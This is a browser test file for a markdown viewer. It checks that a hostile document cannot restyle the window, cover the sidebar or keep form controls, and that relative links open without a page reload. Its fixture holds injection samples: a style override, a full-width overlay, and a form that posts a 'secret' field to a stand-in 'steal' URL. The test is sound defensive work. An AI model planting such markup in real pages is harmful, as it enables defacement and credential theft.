// What a document from a stranger may do to the window: it neither restyles
// nor overlays the app, and its links never reload the page.
import assert from "node:assert/strict";
import { mkdir, mkdtemp, rm, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import { By } from "selenium-webdriver";
import { startApp, waitFor } from "./harness.mjs";
import { captureDisplay } from "./screenshot.mjs";

const FIRST = `# First

<style>body { background: rgb(255, 0, 0) !important; } .sidebar-item { display: none !important; }</style>

<div id="overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 60px; z-index: 99999; background: rgba(0, 0, 255, 0.2)">cover</div>

<form action="https://example.org/steal"><input name="secret"><button>Send</button></form>

Go to the [next part](sub/second%20part.md) or [nowhere](archive.bin).
`;

const articleText = (driver) => driver.executeScript("return document.querySelector('article.md-body')?.textContent ?? ''");

describe("hostile documents", { timeout: 120_000 }, () => {
  let root;
  let app;
  before(async () => {
    root = await mkdtemp(path.join(tmpdir(), "quirel-hostile-"));
    const ws = path.join(root, "workspace");
    await mkdir(path.join(ws, "sub"), { recursive: true });
    await writeFile(path.join(ws, "first.md"), FIRST);
    await writeFile(path.join(ws, "sub", "second part.md"), "# Second\n\nThe linked document.\n");
    await writeFile(path.join(ws, "archive.bin"), "binary");
    app = await startApp({ home: path.join(root, "home"), args: [ws] });
  });
  after(async () => {
    await app?.stop();
    await rm(root, { recursive: true, force: true });
  });

  it("keeps the document's styles, overlays and forms out of the app", async () => {
    const { driver } = app;
    await (await waitFor(() => driver.findElement(By.css('.sidebar-item[data-path="first.md"]')), "the tree")).click();
    await waitFor(async () => (await articleText(driver)).includes("cover"), "the rendered document");
    const facts = await driver.executeScript(`
      const article = document.querySelector("article.md-body");
      const pane = article.parentElement.getBoundingClientRect();
      const overlay = article.querySelector("#overlay").getBoundingClientRect();
      const sidebar = document.querySelector(".sidebar-item").getBoundingClientRect();
      const atSidebar = document.elementFromPoint(sidebar.left + 5, sidebar.top + 5);
      return {
        styles: article.querySelectorAll("style").length,
        controls: article.querySelectorAll("form, input, button, select, textarea").length,
        background: getComputedStyle(document.body).backgroundColor,
        sidebarShown: sidebar.height > 0,
        overlayInPane: overlay.left >= pane.left && overlay.top >= pane.top,
        sidebarOnTop: atSidebar !== null && !article.contains(atSidebar),
      };`);
    await captureDisplay("hostile-document");
    assert.notEqual(facts.background, "rgb(255, 0, 0)");
    delete facts.background;
    assert.deepEqual(facts, {
      styles: 0,
      controls: 0,
      sidebarShown: true,
      overlayInPane: true,
      sidebarOnTop: true,
    });
  });

  it("opens the file a relative link names as a document without reloading the page", async () => {
    const { driver } = app;
    await driver.executeScript("window.__samePage = true");
    const address = await driver.getCurrentUrl();
    await (await driver.findElement(By.linkText("nowhere"))).click();
    await (await driver.findElement(By.linkText("next part"))).click();
    await waitFor(async () => (await articleText(driver)).includes("The linked document."), "the linked document");
    assert.equal(await driver.executeScript("return window.__samePage === true"), true);
    assert.equal(await driver.getCurrentUrl(), address);
  });
});
